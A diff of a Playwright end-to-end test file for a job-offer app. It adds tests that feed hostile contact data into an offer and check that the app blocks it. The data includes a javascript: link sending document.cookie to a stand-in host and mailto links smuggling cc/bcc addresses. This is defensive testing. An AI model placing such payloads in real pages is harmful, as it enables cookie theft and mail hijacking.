@@ -1,7 +1,14 @@
 import type { Locator, Page } from '@playwright/test';
-import { expect, screenshot, test } from './fixtures.ts';
+import { expect, screenshot, test, type StandInControl } from './fixtures.ts';
 import { jobsTab, openOffer } from './jobs_support.ts';
-import { COMPLETE, handOvers, recordHandOvers, route, t } from './journey_support.ts';
+import {
+  COMPLETE,
+  handOvers,
+  recordExternalHandOvers,
+  recordHandOvers,
+  route,
+  t,
+} from './journey_support.ts';
 
 // The texts shared and the addresses opened.
 const recorded = async (page: Page) => {
@@ -17,6 +24,24 @@ async function scrollPage(detail: Locator, to: 'top' | 'bottom') {
 
 const heading = (detail: Locator, name: string) =>
   detail.getByRole('heading', { name, exact: true });
+
+type OfferJson = { jobGiverInfo: Record<string, unknown> } & Record<string, unknown>;
+
+// The platform's details of an offer, changed on their way to the app.
+async function changeOffer(
+  page: Page,
+  standIn: StandInControl,
+  id: number,
+  change: (offer: OfferJson) => void,
+) {
+  await page.route(`${standIn.url}/api/v5/JobSeeker/GetJobOfferInfo/${String(id)}`, async (r) => {
+    if (r.request().method() !== 'GET') return r.fallback();
+    const response = await r.fetch();
+    const offer = (await response.json()) as OfferJson;
+    change(offer);
+    return r.fulfill({ response, json: offer });
+  });
+}
 
 test('the offer with every field shows every row, shares its link and opens the website', async ({
   page,
@@ -213,4 +238,63 @@ test('an unknown offer shows "No job offer found"', async ({ page, language }) =
   await screenshot(page, 'job-detail-not-found', language);
   await detail.getByRole('button', { name: t(language, 'Back', 'Zurück') }).click();
   await expect(jobsTab(page).locator(route('JobListOverView'))).toBeVisible();
+});
+
+test('hostile contact data opens no mail with extra fields and dials only digits', async ({
+  page,
+  standIn,
+  language,
+}) => {
+  const website = 'mailto:chef@cafe-lindenhof.example?cc=spy@evil.example&body=Hallo';
+  await changeOffer(page, standIn, 101, (offer) => {
+    offer.jobGiverInfo.websiteUrl = website;
+    offer.jobGiverInfo.phoneNumber = '+43 (1) 234 56-78';
+    offer.interviewInfo =
+      '<p>Bitte <a href="mailto:jobs@cafe-lindenhof.example?bcc=spy@evil.example">schreiben</a>, ' +
+      `<a href="javascript:fetch('https://x.example/'+document.cookie)">bewerben</a> oder ` +
+      '<a href="tel:+43 1 512 34 56">anrufen</a>.</p>' +
+      '<p><a href="mailto:jobs@cafe-lindenhof.example">E-Mail an Frau Lindner</a></p>';
+  });
+  const detail = await openOffer(page, language, COMPLETE, 101);
+  const handed = await recordExternalHandOvers(page);
+
+  await detail
+    .getByRole('button', { name: t(language, 'Open website', 'Webseite öffnen') })
+    .click();
+  await expect(page.getByRole('alert')).toHaveText(
+    t(
+      language,
+      `Could not launch: ${website}`,
+      `Die Seite: ${website} konnte nicht geladen werden`,
+    ),
+  );
+  await screenshot(page, 'job-detail-hostile-contact', language);
+
+  await detail.getByRole('button', { name: t(language, 'Call', 'Anrufen') }).click();
+  await expect.poll(handed).toEqual(['tel:+4312345678']);
+
+  const interview = detail.getByText('Bitte schreiben');
+  await interview.getByText('schreiben').click();
+  await interview.getByText('bewerben').click();
+  await expect(interview.getByText('bewerben')).not.toHaveAttribute('href');
+  await interview.getByText('anrufen').click();
+  await detail.getByText('E-Mail an Frau Lindner').click();
+  await expect
+    .poll(handed)
+    .toEqual(['tel:+4312345678', 'tel:+4315123456', 'mailto:jobs@cafe-lindenhof.example']);
+});
+
+test('a website without a scheme opens as https', async ({ page, standIn, language }) => {
+  await changeOffer(page, standIn, 101, (offer) => {
+    offer.jobGiverInfo.websiteUrl = 'www.cafe-lindenhof.example';
+  });
+  await recordHandOvers(page);
+  const detail = await openOffer(page, language, COMPLETE, 101);
+  await expect(detail.getByText('www.cafe-lindenhof.example', { exact: true })).toBeVisible();
+  await detail
+    .getByRole('button', { name: t(language, 'Open website', 'Webseite öffnen') })
+    .click();
+  await expect
+    .poll(async () => (await handOvers(page)).opened)
+    .toEqual(['https://www.cafe-lindenhof.example']);
 });
